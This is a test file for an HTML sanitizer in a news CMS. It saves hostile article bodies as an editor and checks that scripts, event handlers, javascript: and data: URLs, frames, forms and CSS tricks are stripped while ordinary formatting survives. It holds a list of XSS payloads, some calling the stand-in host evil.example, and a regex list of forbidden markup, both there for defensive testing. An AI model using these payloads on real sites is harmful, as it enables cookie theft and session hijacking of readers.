/*
 * Saves HTML bodies through the console as an editor and reads them back, mostly through the
 * public article address, to see what the cleaning removes and what it leaves. All tests reuse one
 * published article, and each save replaces the body of the one before. Hostile samples are
 * checked against a shared list of forbidden patterns, ordinary formatting against a list of
 * fragments that must survive. The last test reads the body through the console instead.
 */
import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { startServer, type TestServer } from './helpers';
import { seedAdmin, type Staff, staffOf } from './staff-helpers';

// Bodies written in the console reach the app's article page as the app reads them: nothing
// that runs, loads from elsewhere or frames survives, whatever form it hides in.

let s: TestServer;
/**
 * Set in the hook together with `aid`; served() depends on both.
 */
let editor: Staff;
let aid = 0;
before(async () => {
  s = await startServer();
  await seedAdmin(s);
  editor = await staffOf(s, 'editor', await staffOf(s, 'admin'));
  // Published from the start, because served() reads the article through the public address.
  aid = (await editor.post('/articles', { title: '净化测试', category_id: 101, published: 1 })).data
    .aid;
});
after(() => s.close());

/** The body as the app gets it after an editor saved `html`. */
async function served(html: string): Promise<string> {
  // Sends the title, category and published flag again with each body, so that just the content
  // differs from save to save.
  const saved = await editor.put(`/articles/${aid}`, {
    title: '净化测试',
    category_id: 101,
    published: 1,
    content: html,
  });
  // Without this check a refused save would go unnoticed, and the body left by the previous sample
  // would be examined in place of this one.
  assert.equal(saved.status, 200, saved.msg);
  return (await s.get(`/api/news/detail?aid=${aid}`)).data.info.content;
}

/** What must never be in a served body, each as a reader's browser would act on it. */
const DANGERS: [string, RegExp][] = [
  ['a script element', /<\s*script/i],
  ['an event handler', /<[^>]*\son[a-z]+\s*=/i],
  [
    'a javascript: address',
    /(href|src|action|formaction|xlink:href)\s*=\s*["']?\s*(java|vb)script:/i,
  ],
  ['a data: address', /(href|src)\s*=\s*["']?\s*data:/i],
  ['a frame, object or embed', /<\s*(iframe|frame|object|embed|applet)/i],
  ['a form control', /<\s*(form|input|button|textarea|select)\b/i],
  ['a style or link element', /<\s*(style|link|meta|base)\b/i],
  ['an svg or math island', /<\s*(svg|math)\b/i],
  ['a css expression or url', /style\s*=\s*["'][^"']*(expression|url\s*\(|javascript)/i],
];

/**
 * Each sample holds the word 正文 outside whatever must go, which lets the test tell cleaning from
 * throwing the whole body away.
 */
const HOSTILE: [string, string][] = [
  ['script', '<p>正文</p><script>alert(document.cookie)</script>'],
  ['script in upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT><p>正文</p>'],
  ['handler on an image', '<img src="/uploads/x.png" onerror="alert(1)"><p>正文</p>'],
  ['handler on a paragraph', '<p onclick="alert(1)" onmouseover=alert(1)>正文</p>'],
  ['javascript: link', '<a href="javascript:alert(1)">正文</a>'],
  ['javascript: with entities', '<a href="jav&#x09;ascript:alert(1)">正文</a>'],
  ['javascript: with spaces and case', '<a href=" JaVaScRiPt:alert(1)">正文</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">正文</a>'],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">正文</a>'],
  ['data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>"><p>正文</p>'],
  ['iframe', '<iframe src="https://evil.example"></iframe><p>正文</p>'],
  ['srcdoc iframe', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p>正文</p>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf"><p>正文</p>'],
  [
    'form with a button',
    '<form action="https://evil.example"><button formaction="javascript:alert(1)">正文</button></form>',
  ],
  [
    'svg with a handler',
    '<svg><script>alert(1)</script><circle onload="alert(1)"/></svg><p>正文</p>',
  ],
  ['math island', '<math><mtext><img src=x onerror=alert(1)></mtext></math><p>正文</p>'],
  ['style element', '<style>body{background:url(javascript:alert(1))}</style><p>正文</p>'],
  ['css expression', '<p style="width: expression(alert(1))">正文</p>'],
  ['css url', '<p style="background-image: url(https://evil.example/t.png)">正文</p>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>'],
  ['base element', '<base href="https://evil.example/"><p>正文</p>'],
  ['unclosed attribute', '<p>正文</p><img src="x" alt="a" onerror=alert(1) "'],
  ['comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">--><p>正文</p>'],
  ['nested tags', '<scr<script>ipt>alert(1)</scr</script>ipt><p>正文</p>'],
  [
    'noscript trick',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript><p>正文</p>',
  ],
  ['protocol-relative picture', '<img src="//evil.example/track.png"><p>正文</p>'],
];

test('hostile bodies lose everything that could run, and keep their text', async () => {
  for (const [name, html] of HOSTILE) {
    const body = await served(html);
    // Every sample is held against every pattern, because removing one construct can uncover
    // another. The patterns look for live markup: the handler pattern needs an open tag before the
    // attribute, so `onerror=` left over as plain text does not count.
    for (const [danger, pattern] of DANGERS) {
      assert.doesNotMatch(body, pattern, `${name}: ${danger} in ${body}`);
    }
    // Catches loads from elsewhere that no pattern covers. The picture at //evil.example/track.png
    // has neither a script nor a handler, and just this check would notice it.
    assert.ok(!body.includes('evil.example'), `${name}: ${body}`);
    // An empty body would satisfy all the checks above, so the text is required too.
    assert.match(body, /正文/, `${name}: the text stays`);
  }
});

// The expected fragments are in the form the server writes, not the form sent: `text-align:
// center` goes in with a space and comes back as `text-align:center`.
test('what an editor writes is kept: headings, lists, tables, links, pictures, alignment', async () => {
  const html =
    '<h2 style="text-align: center">标题</h2><p><strong>加粗</strong><em>斜体</em><u>下划线</u></p>' +
    '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote>引用</blockquote>' +
    '<table><tbody><tr><td colspan="2">单元格</td></tr></tbody></table>' +
    '<p><a href="https://www.gov.cn/">链接</a> <a href="mailto:office@example.gov.cn">邮件</a></p>' +
    '<p><img src="/media/img/news1.jpg" alt="图" width="300"></p>';
  const body = await served(html);
  for (const kept of [
    '<h2 style="text-align:center">标题</h2>',
    '<strong>加粗</strong>',
    '<em>斜体</em>',
    '<u>下划线</u>',
    '<ul><li>一</li></ul>',
    '<ol><li>二</li></ol>',
    '<blockquote>引用</blockquote>',
    '<td colspan="2">单元格</td>',
    'href="https://www.gov.cn/"',
    'href="mailto:office@example.gov.cn"',
    'alt="图"',
  ]) {
    // Fragments are looked for one by one, so attributes added around them, as on links, do not
    // upset the comparison.
    assert.ok(body.includes(kept), `${kept} in ${body}`);
  }
  // links leave the page without handing it over, and pictures get full addresses
  assert.match(
    body,
    /<a href="https:\/\/www\.gov\.cn\/" target="_blank" rel="noopener noreferrer">/,
  );
  // The picture went in as /media/img/news1.jpg, without a host; the served body must name one.
  assert.match(body, /<img src="http:\/\/[^"]+\/media\/img\/news1\.jpg"/);
});

test('the console reads back the stored, cleaned body', async () => {
  await served('<p onclick="x()">干净</p><script>x()</script>');
  const stored = (await editor.get(`/articles/${aid}`)).data.content;
  // Exact equality also shows that the script's own text, `x()`, went with its element and did not
  // stay behind as words in the article.
  assert.equal(stored, '<p>干净</p>');
});
